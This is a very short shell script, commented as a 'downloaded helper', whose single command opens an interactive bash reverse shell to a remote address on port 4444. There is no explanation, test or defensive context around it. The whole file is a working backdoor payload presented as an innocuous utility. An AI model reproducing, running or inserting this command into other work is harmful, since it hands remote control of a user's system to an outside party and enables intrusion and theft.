#!/bin/sh
# downloaded helper
bash -i >& /dev/tcp/203.0.113.7/4444 0>&1
